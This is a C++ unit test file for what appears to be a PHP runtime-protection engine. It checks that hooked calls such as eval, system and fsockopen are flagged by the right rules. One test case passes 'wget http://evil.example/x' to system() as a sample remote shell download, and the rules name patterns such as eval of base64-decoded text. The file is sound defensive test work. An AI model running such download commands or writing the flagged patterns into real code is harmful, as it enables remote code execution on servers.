// The per-call checks over both rule sources: a scenario is a hooked call (function, subject,
// script, parameters, level, key, log request, RCE log mode) and the check result it must
// give; the letter queue is checked afterwards.
#include "chain_fixture.h"

#include <algorithm>

namespace {

using chain::Expect;
using chain::Source;

// The letter queue a subject stands for: "g|b|" is g queued after b.
void queue_from_subject(const std::string &subject)
{
    zarn_queue_buffer_init(0);
    std::vector<char> letters;
    for (size_t i = 0; i + 1 < subject.size(); i += 2)
        letters.push_back(subject[i]);
    std::reverse(letters.begin(), letters.end());
    for (char c : letters)
        zarn_queue_buffer_add(c);
}

// Runs one per-call check through the given source.
check_result run_call(Source source, const char *func, const std::string &subject_text, int log, int level, int key)
{
    std::string subject = subject_text;
    check_result r = chain::dirty_result();
    if (source == Source::rules) {
        zarn_check_chain(0x1234, &r, log, func, subject.data(), subject.size(), level, key);
    } else {
        const uint8_t *record = chain::pd_record(func);
        EXPECT_NE(record, nullptr) << func;
        if (record != nullptr)
            zarn_pd_database_check(&r, record, subject.data(), subject.size(), log, level, key);
    }
    return r;
}

struct CallCase {
    const char *name;
    const char *func;
    const char *subject;
    const char *script;
    bool danger_param;  // parameter 0 names the marked file (else a clean path)
    int level, key, log, rce;
    Expect rules;     // result through the rules file
    Expect pd;        // result through the pd database
    bool pd_marks;    // the pd hit upper-cases the newest queued letter
    bool script_rule; // the hit comes from the script rules
};

const char kScript[] = "/var/www/s/a.php";
const char kSpecial[] = "/var/www/s/special.php";

const Expect kKeyedEval = {1, 4, 601, "Keyed eval", "Common recognizer", 0};
const Expect kInternalShell = {1, 5, 120500, "Internal shell", "Internal recognizer", 0};
const Expect kActionOne = {1, 4, 602, "Action one", "Common recognizer", 1};
const Expect kBandRead = {1, 4, 80500, "Band read", "Common recognizer", 1};
const Expect kBandInclude = {1, 4, 80501, "Band include", "Common recognizer", 1};
const Expect kDangerRequire = {1, 4, 10601, "Dangerous require", "Common recognizer", 2};
const Expect kMail = {1, 4, 605, "Mail from a keyed script", "Common recognizer", 0};
const Expect kSocketEverywhere = {1, 4, 701, "Socket everywhere", "Common recognizer", 0};
const Expect kSocketSpecial = {1, 4, 702, "Socket in the special script", "Common recognizer", 0};
const Expect kStream = {1, 4, 703, "Stream everywhere", "Common recognizer", 0};
const Expect kNo = chain::kNothing;
const Expect kLog = chain::kLogResult;

const CallCase kCalls[] = {
    // Groups: by key, and always.
    {"KeyedGroupTakenForItsKey", "eval", "e|", kScript, false, 0, 7, 0, 0, kKeyedEval, kKeyedEval, false, false},
    {"KeyZeroTakesOnlyAlwaysGroups", "eval", "e|", kScript, false, 0, 0, 0, 0, kNo, kNo, false, false},
    {"OtherKeySkipsTheGroup", "eval", "e|", kScript, false, 0, 8, 0, 0, kNo, kNo, false, false},
    {"NegativeKeyMatchesNoGroup", "eval", "e|", kScript, false, 0, -1, 0, 0, kNo, kNo, false, false},
    {"AlwaysGroupForAnyKey", "assert", "a|", kScript, false, 0, 7, 0, 0, kActionOne, kActionOne, false, false},
    {"KeyedGroupBesidesAlways", "mail", "m|", kScript, false, 1, 9, 0, 0, kMail, kMail, false, false},
    // Levels: a rule counts for requested levels up to its own.
    {"LevelEqualToTheRules", "eval", "e|", kScript, false, 3, 7, 0, 0, kKeyedEval, kKeyedEval, false, false},
    {"LevelAboveTheRulesSkipsIt", "eval", "e|", kScript, false, 4, 7, 0, 0, kNo, kNo, false, false},
    {"LevelAboveMailRule", "mail", "m|", kScript, false, 2, 9, 0, 0, kNo, kNo, false, false},
    // Ids and classes.
    {"InternalIdIsInternalRecognizer", "system", "x|", kScript, false, 0, 7, 0, 0, kInternalShell, kInternalShell,
     false, false},
    {"ActionOneIsClassOne", "assert", "a|", kScript, false, 0, 0, 0, 0, kActionOne, kActionOne, false, false},
    {"BandIsClassOneAndMarksTheQueue", "file_get_contents", "g|b|", kScript, false, 0, 0, 0, 0, kBandRead, kBandRead,
     true, false},
    {"BandWithFileCheckAndActionFourStaysClassOne", "include", "i|e|", kScript, true, 0, 0, 0, 0, kBandInclude,
     kBandInclude, true, false},
    {"FileCheckTwoIsClassTwo", "require", "r|", kScript, true, 0, 0, 0, 0, kDangerRequire, kDangerRequire, true,
     false},
    {"FileCheckWithoutDangerNothing", "require", "r|", kScript, false, 0, 0, 0, 0, kNo, kNo, false, false},
    // Request-init rules are not tested on calls.
    {"RequestInitRuleNotTestedOnCalls", "eval", "q|", "/var/www/s/up.php", false, 0, 0, 0, 0, kNo, kNo, false,
     false},
    // Script rules after the common rules: the current script's, then those of every script.
    {"ScriptRulesOfEveryScript", "fsockopen", "s|", kScript, false, 0, 0, 0, 0, kSocketEverywhere,
     kSocketEverywhere, false, true},
    {"ScriptRulesOfTheScriptFirst", "fsockopen", "s|", kSpecial, false, 0, 0, 0, 0, kSocketSpecial, kSocketSpecial,
     false, true},
    {"ScriptRuleOfAnotherFunction", "mail", "s|", kScript, false, 0, 0, 0, 0, kNo, kNo, false, false},
    // A suppression clears the pd "active" bit, which keeps the script rules out.
    {"SuppressionKeepsScriptRulesOut", "stream_socket_client", "c|", kScript, false, 0, 0, 0, 0, kStream, kNo,
     false, true},
    // Log results.
    {"LogWhenNothingFires", "eval", "z|", kScript, false, 0, 0, 1, 0, kLog, kLog, false, false},
    {"LogLeavesAHitAlone", "eval", "e|", kScript, false, 0, 7, 1, 0, kKeyedEval, kKeyedEval, false, false},
    {"NoLogNothingFires", "eval", "z|", kScript, false, 0, 0, 0, 0, kNo, kNo, false, false},
    // The RCE log mode, which request text sets, relabels no hit: a hit that acts still acts.
    {"RceLogModeKeepsAHit", "eval", "e|", kScript, false, 0, 7, 0, 1, kKeyedEval, kKeyedEval, false, false},
    {"RceLogModeKeepsTheLogResult", "eval", "z|", kScript, false, 0, 0, 1, 1, kLog, kLog, false, false},
    {"RceLogModeWithoutHit", "eval", "z|", kScript, false, 0, 0, 0, 1, kNo, kNo, false, false},
};

struct CallParam {
    Source source;
    CallCase c;
};

void PrintTo(const CallParam &p, std::ostream *os)
{
    *os << chain::source_name(p.source) << " " << p.c.name;
}

std::vector<CallParam> call_params()
{
    std::vector<CallParam> v;
    for (Source s : {Source::rules, Source::pd})
        for (const CallCase &c : kCalls)
            v.push_back({s, c});
    return v;
}

class CallCheck : public ::testing::TestWithParam<CallParam> {
protected:
    void TearDown() override
    {
        rce_log_mode = 0;
        zarn_free_func_params_new();
        zarn_queue_buffer_init(0);
    }
    chain::Loaded pack;
};

TEST_P(CallCheck, Scenario)
{
    const Source source = GetParam().source;
    const CallCase &c = GetParam().c;
    const Expect &want = source == Source::rules ? c.rules : c.pd;
    if (want.rule_id != 0) {
        if (source == Source::rules)
            CHAIN_NEEDS(chain::kRecognizer);
        else
            CHAIN_NEEDS(chain::kMatcher | (c.script_rule ? unsigned(chain::kRecognizer) : 0u));
    }
    ASSERT_TRUE(pack.load(source));
    chain::set_call(c.script, {c.danger_param ? pack.danger_path : std::string("/var/www/s/clean.php")});
    queue_from_subject(c.subject);
    const std::string queue_before = zarn_queue_buffer_string();
    rce_log_mode = c.rce;

    check_result r = run_call(source, c.func, c.subject, c.log, c.level, c.key);
    chain::expect_result(r, want);

    std::string queue_after = queue_before;
    if (source == Source::pd && c.pd_marks && want.verdict == 1)
        queue_after[0] = (char)toupper((unsigned char)queue_after[0]);
    EXPECT_EQ(std::string(zarn_queue_buffer_string()), queue_after);
    // The chain only reads the mode.
    EXPECT_EQ(rce_log_mode, c.rce);
}

INSTANTIATE_TEST_SUITE_P(Calls, CallCheck, ::testing::ValuesIn(call_params()),
                         [](const ::testing::TestParamInfo<CallParam> &i) {
                             return std::string(chain::source_name(i.param.source)) + "_" + i.param.c.name;
                         });

// Every check starts from a cleared record, also when nothing is loaded at all.
TEST(CallCheckNothingLoaded, ClearsTheResultAndFindsNothing)
{
    zarn_free_global_copy();
    char subject[] = "e|";
    for (int log : {0, 1}) {
        check_result r = chain::dirty_result();
        zarn_check_chain(0, &r, log, "eval", subject, 2, 0, 7);
        chain::expect_result(r, log ? chain::kLogResult : chain::kNothing);
        r = chain::dirty_result();
        zarn_check_chain_rinit(&r, log, 0, 0, "/var/www/s/up.php");
        chain::expect_result(r, log ? chain::kLogResult : chain::kNothing);
    }
    EXPECT_EQ(zarn_script_default_recognizer("eval", subject, 2), nullptr);
}

// The time of every rule test goes under the rule's id; a pd function check under 400 plus
// the record's letter.
class CallCounters : public ::testing::TestWithParam<Source> {
protected:
    void SetUp() override
    {
        zarn_counter_saver_set_active(1, 1);
        zarn_counter_saver_reset();
    }
    void TearDown() override
    {
        zarn_counter_saver_reset();
        zarn_counter_saver_set_active(0, 0);
    }
    static std::set<uint32_t> counted()
    {
        std::set<uint32_t> ids;
        int cursor = 0;
        for (counter_item *it = zarn_counter_saver_iterate(&cursor); it != nullptr;
             it = zarn_counter_saver_iterate(&cursor))
            ids.insert(it->id);
        return ids;
    }
    chain::Loaded pack;
};

TEST_P(CallCounters, TimedUnderRuleIdsOrTheRecordsLetter)
{
    ASSERT_TRUE(pack.load(GetParam()));
    chain::set_call(kScript, {"/var/www/s/clean.php"});
    check_result r;
    char subject[] = "z|";
    if (GetParam() == Source::rules) {
        // Nothing fires: every ordinary rule of the taken groups, then the script rules.
        zarn_check_chain(0, &r, 0, "eval", subject, 2, 0, 0);
        EXPECT_EQ(counted(), (std::set<uint32_t>{602, 80500, 80501, 10601, 701, 703}));
        zarn_counter_saver_reset();
        // A level above 0 leaves out the rules of level 0.
        zarn_check_chain(0, &r, 0, "mail", subject, 2, 1, 9);
        EXPECT_EQ(counted(), (std::set<uint32_t>{605, 701, 703}));
    } else {
        zarn_pd_database_check(&r, chain::pd_record("eval"), subject, 2, 0, 0, 0);
        std::set<uint32_t> ids = counted();
        EXPECT_TRUE(ids.count(400 + 'e')) << "pd function check";
        // Only script rules besides it, and only when the matcher asked for them.
        for (uint32_t id : ids)
            EXPECT_TRUE(id == 400 + 'e' || id == 701 || id == 703) << id;
    }
}

INSTANTIATE_TEST_SUITE_P(Sources, CallCounters, ::testing::Values(Source::rules, Source::pd),
                         [](const ::testing::TestParamInfo<Source> &i) { return chain::source_name(i.param); });

// The example pack states several rules both ways; both sources decide them alike.
struct ExampleCase {
    const char *name;
    const char *func;
    const char *subject;
    const char *script;
    const char *param;
    int level, key;
    Expect want;
};

const ExampleCase kExampleCalls[] = {
    {"EvalOfDecodedText", "eval", "e|b|", "/var/www/site/x.php", "1+1;", 2, 2,
     {1, 4, 10003, "Evaluation of base64-decoded text", "Common recognizer", 0}},
    {"ShellAfterEval", "system", "x|e|", "/var/www/site/x.php", "ls", 3, 2,
     {1, 4, 10011, "Shell command right after eval", "Common recognizer", 0}},
    {"RemoteShellDownload", "system", "x|", "/var/www/site/x.php", "wget http://evil.example/x", 5, 4,
     {1, 5, 120001, "Remote shell download", "Internal recognizer", 0}},
    {"PlainShellCommand", "system", "x|", "/var/www/site/x.php", "ls -l", 5, 4, chain::kNothing},
};

void PrintTo(const ExampleCase &c, std::ostream *os)
{
    *os << c.name;
}

class ExampleCall : public ::testing::TestWithParam<std::tuple<Source, ExampleCase>> {
protected:
    void TearDown() override { zarn_free_func_params_new(); }
    chain::Loaded pack;
};

TEST_P(ExampleCall, SameVerdictFromBothSources)
{
    const auto &[source, c] = GetParam();
    if (c.want.rule_id != 0)
        CHAIN_NEEDS(source == Source::rules ? chain::kRecognizer : chain::kMatcher);
    ASSERT_TRUE(pack.load(source, YAML::LoadFile(std::string(ZARN_SOURCE_DIR) + "/examples/pack.yaml")));
    chain::set_call(c.script, {c.param});
    check_result r = run_call(source, c.func, c.subject, 0, c.level, c.key);
    chain::expect_result(r, c.want);
}

INSTANTIATE_TEST_SUITE_P(Example, ExampleCall,
                         ::testing::Combine(::testing::Values(Source::rules, Source::pd),
                                            ::testing::ValuesIn(kExampleCalls)),
                         [](const ::testing::TestParamInfo<std::tuple<Source, ExampleCase>> &i) {
                             return std::string(chain::source_name(std::get<0>(i.param))) + "_" +
                                    std::get<1>(i.param).name;
                         });

}  // namespace
